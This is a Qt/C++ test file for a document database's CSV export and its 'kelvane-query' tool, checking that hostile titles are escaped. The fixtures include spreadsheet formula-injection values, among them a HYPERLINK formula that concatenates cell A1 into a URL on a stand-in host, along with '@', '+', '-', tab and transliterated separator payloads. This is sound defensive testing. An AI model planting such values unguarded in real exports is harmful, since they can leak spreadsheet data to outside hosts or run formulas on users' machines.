// SPDX-License-Identifier: GPL-3.0-or-later
// Values from the database that a spreadsheet would run as formulas, or
// that would break a CSV reader's idea of a field, written by the real
// export of a real result list; and kelvane-query writing through it.
#include "data/DataModule.h"
#include "data/Dataset.h"
#include "FixtureDatabase.h"
#include "grid/DatasetThreads.h"

#include <QFile>
#include <QMap>
#include <QProcess>
#include <QtTest>

using namespace Qt::StringLiterals;

namespace {

struct Hostile {
    const char *name;
    QString title;
    QByteArray written;
};

const QList<Hostile> &hostileTitles()
{
    static const QList<Hostile> list = {
        {"hyperlink", u"=HYPERLINK(\"http://x/\"&A1;\"Cliquez\")"_s, "'=HYPERLINK(\"http://x/\"&A1.,\"Cliquez\")"},
        {"phone number", u"+33 1 23 45"_s, "'+33 1 23 45"},
        {"sum", u"-2+3"_s, "'-2+3"},
        {"at", u"@SOMME(1)"_s, "'@SOMME(1)"},
        {"tab", u"\tx"_s, "'\tx"},
        {"line break first", u"\r\n=1"_s, "'| =1"},
        {"leading quote", u"\"Guide\" de pose\r\nsuite"_s, "\"\"\"Guide\"\" de pose| suite\""},
        {"plain", u"Guide \"pratique\", 2e éd."_s, "Guide \"pratique\", 2e \xE9" "d."},
    };
    return list;
}

// Characters outside the code page that its transliteration may write as a
// separator, a quote or a formula start, in titles; each with the forms it
// may be written as (glibc versions differ on some), every one guarded.
struct Transliterated {
    const char *name;
    QString title;
    QByteArrayList written;
};

const QList<Transliterated> &transliteratedTitles()
{
    static const QList<Transliterated> list = {
        {"U+FF1B full-width semicolon", u"\uFF1B=1+1 \"x\"; y"_s, {".,=1+1 \"x\"., y"}},
        {"U+FE54 small semicolon", u"a\uFE54=b"_s, {"a.,=b"}},
        {"U+0387 ano teleia", u"\u0387=1"_s, {".,=1", "\xB7=1"}},
        {"U+FF02 full-width quote", u"\uFF02x\uFF02; y"_s, {"\"\"\"x\"\"., y\""}},
        {"U+05F4 gershayim", u"\u05F4x; y"_s, {"\"\"\"x., y\"", "?x., y"}},
        {"U+201F reversed quote", u"\u201Fx"_s, {"\"\"\"x\""}},
        {"U+FF1D full-width equals", u"\uFF1D1+1"_s, {"'=1+1"}},
        {"U+FF20 full-width at", u"\uFF20MOYENNE(1)"_s, {"'@MOYENNE(1)"}},
    };
    return list;
}

QByteArray contents(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<absent>");
}

} // namespace

class TestHostileExport : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();
    void cleanupTestCase();
    void valuesThroughTheExport_data();
    void valuesThroughTheExport();
    void transliteratedThroughEveryOutput_data();
    void transliteratedThroughEveryOutput();
    void queryToolWritesTheSameFile();
    void queryToolFailureKeepsThePreviousFile();

private:
    std::unique_ptr<testing::FixtureDatabase> m_db;
    QByteArray m_exported;
    QMap<QString, QByteArray> m_outputs; // every way out of the program, by name
};

void TestHostileExport::initTestCase()
{
    auto ref = testing::baseReferentiel();
    for (qsizetype i = 0; i < hostileTitles().size(); ++i)
        ref.documents.append(testing::document(u"H%1"_s.arg(i), hostileTitles().at(i).title, u"D1"_s,
                                               {{u"PrSol"_s, true}}));
    for (qsizetype i = 0; i < transliteratedTitles().size(); ++i)
        ref.documents.append(testing::document(u"T%1"_s.arg(i), transliteratedTitles().at(i).title, u"D1"_s,
                                               {{u"PrSol"_s, true}}));
    m_db = std::make_unique<testing::FixtureDatabase>(ref);
    QVERIFY2(m_db->ok(), qPrintable(m_db->error()));
    kelvane::TdmR module;
    module.create();
    const QString path = m_db->folder() + u"/export.csv"_s;
    auto *worker = new kelvane::TDataSetExportThread(module.SQuery, path, nullptr);
    worker->start();
    worker->join();
    m_exported = contents(path);
    m_outputs.insert(u"grid export"_s, m_exported);

    const QString tool = QCoreApplication::applicationDirPath() + u"/kelvane-query"_s;
    const auto run = [&](const QString &name, const QStringList &arguments, const QString &file) {
        QProcess query;
        query.start(tool, file.isEmpty() ? arguments : arguments + QStringList{u"-o"_s, file});
        query.closeWriteChannel(); // search: no criterion, every document
        if (!query.waitForFinished(60000) || query.exitCode() != 0)
            return false;
        m_outputs.insert(name, file.isEmpty() ? query.readAllStandardOutput() : contents(file));
        return true;
    };
    QVERIFY(run(u"rubric, standard output"_s, {u"rubric"_s, u"PrSol"_s}, {}));
    QVERIFY(run(u"rubric -o"_s, {u"rubric"_s, u"PrSol"_s}, m_db->folder() + u"/r.csv"_s));
    QVERIFY(run(u"search, standard output"_s, {u"search"_s}, {}));
    QVERIFY(run(u"search -o"_s, {u"search"_s}, m_db->folder() + u"/s.csv"_s));
}

void TestHostileExport::cleanupTestCase()
{
    m_db.reset();
}

void TestHostileExport::valuesThroughTheExport_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QByteArray>("written");
    for (qsizetype i = 0; i < hostileTitles().size(); ++i)
        QTest::newRow(hostileTitles().at(i).name) << u"H%1"_s.arg(i) << hostileTitles().at(i).written;
}

// Every document is on a line of its own, and its title, followed by its
// link (the same as its code), is written as the spreadsheet must read it.
void TestHostileExport::valuesThroughTheExport()
{
    QFETCH(QString, code);
    QFETCH(QByteArray, written);
    const QList<QByteArray> lines = m_exported.split('\n');
    // The header, the documents, nothing after the last CR LF.
    QCOMPARE(lines.size(), hostileTitles().size() + transliteratedTitles().size() + 2);
    const QByteArray start = code.toLatin1() + ';';
    const auto line =
        std::find_if(lines.cbegin(), lines.cend(), [&](const QByteArray &l) { return l.startsWith(start); });
    QVERIFY(line != lines.cend());
    QVERIFY2(line->contains(';' + written + ';' + code.toLatin1() + ';'), line->constData());
}

void TestHostileExport::transliteratedThroughEveryOutput_data()
{
    QTest::addColumn<QString>("output");
    QTest::addColumn<QString>("code");
    QTest::addColumn<QByteArrayList>("written");
    for (const QString &output : {u"grid export"_s, u"rubric, standard output"_s, u"rubric -o"_s,
                                  u"search, standard output"_s, u"search -o"_s}) {
        for (qsizetype i = 0; i < transliteratedTitles().size(); ++i) {
            const Transliterated &t = transliteratedTitles().at(i);
            QTest::addRow("%s, %s", t.name, qPrintable(output)) << output << u"T%1"_s.arg(i) << t.written;
        }
    }
}

// Whatever a title's characters become in the code page, its line has as
// many fields as the header, and the title is written guarded.
void TestHostileExport::transliteratedThroughEveryOutput()
{
    QFETCH(QString, output);
    QFETCH(QString, code);
    QFETCH(QByteArrayList, written);
    const QList<QByteArray> lines = m_outputs.value(output).split('\n');
    QVERIFY(lines.size() > 2);
    const QByteArray start = code.toLatin1() + ';';
    const auto line =
        std::find_if(lines.cbegin(), lines.cend(), [&](const QByteArray &l) { return l.startsWith(start); });
    QVERIFY(line != lines.cend());
    QCOMPARE(line->count(';'), lines.first().count(';'));
    const bool found = std::any_of(written.cbegin(), written.cend(), [&](const QByteArray &w) {
        return line->contains(';' + w + ';' + code.toLatin1() + ';');
    });
    QVERIFY2(found, line->toHex(' ').constData());
}

// -o writes exactly what the standard output gets, through the same export.
void TestHostileExport::queryToolWritesTheSameFile()
{
    const QString tool = QCoreApplication::applicationDirPath() + u"/kelvane-query"_s;
    QProcess query;
    query.start(tool, {u"rubric"_s, u"PrSol"_s});
    QVERIFY(query.waitForFinished(60000));
    QCOMPARE(query.exitCode(), 0);
    const QByteArray standardOutput = query.readAllStandardOutput();
    QVERIFY(standardOutput.contains("'=HYPERLINK("));

    const QString path = m_db->folder() + u"/rubrique.csv"_s;
    query.start(tool, {u"rubric"_s, u"PrSol"_s, u"-o"_s, path});
    QVERIFY(query.waitForFinished(60000));
    QCOMPARE(query.exitCode(), 0);
    QVERIFY(query.readAllStandardOutput().isEmpty());
    QCOMPARE(contents(path), standardOutput);

    const QString searched = m_db->folder() + u"/recherche.csv"_s;
    query.start(tool, {u"search"_s, u"-o"_s, searched});
    query.write("\tIntituléDoc\tSOMME\n");
    query.closeWriteChannel();
    QVERIFY(query.waitForFinished(60000));
    QCOMPARE(query.exitCode(), 0);
    QCOMPARE(QString::fromUtf8(query.readAllStandardError()), u"count=1\n"_s);
    QVERIFY(contents(searched).contains(";'@SOMME(1);"));
}

void TestHostileExport::queryToolFailureKeepsThePreviousFile()
{
    const QString tool = QCoreApplication::applicationDirPath() + u"/kelvane-query"_s;
    QProcess query;
    const QString missing = m_db->folder() + u"/absent/rubrique.csv"_s;
    query.start(tool, {u"rubric"_s, u"PrSol"_s, u"-o"_s, missing});
    QVERIFY(query.waitForFinished(60000));
    QCOMPARE(query.exitCode(), 1);
    QCOMPARE(QString::fromUtf8(query.readAllStandardError()),
             u"Export vers « %1 » impossible : impossible de créer le fichier (le dossier n'existe pas).\n"_s.arg(
                 missing));

    // A name that is a folder: the folder stays as it was.
    const QString folder = m_db->folder() + u"/dossier.csv"_s;
    QVERIFY(QDir().mkpath(folder + u"/dedans"_s));
    query.start(tool, {u"rubric"_s, u"PrSol"_s, u"-o"_s, folder});
    QVERIFY(query.waitForFinished(60000));
    QCOMPARE(query.exitCode(), 1);
    QVERIFY(QFileInfo(folder + u"/dedans"_s).isDir());
}

QTEST_MAIN(TestHostileExport)
#include "tst_hostileexport.moc"
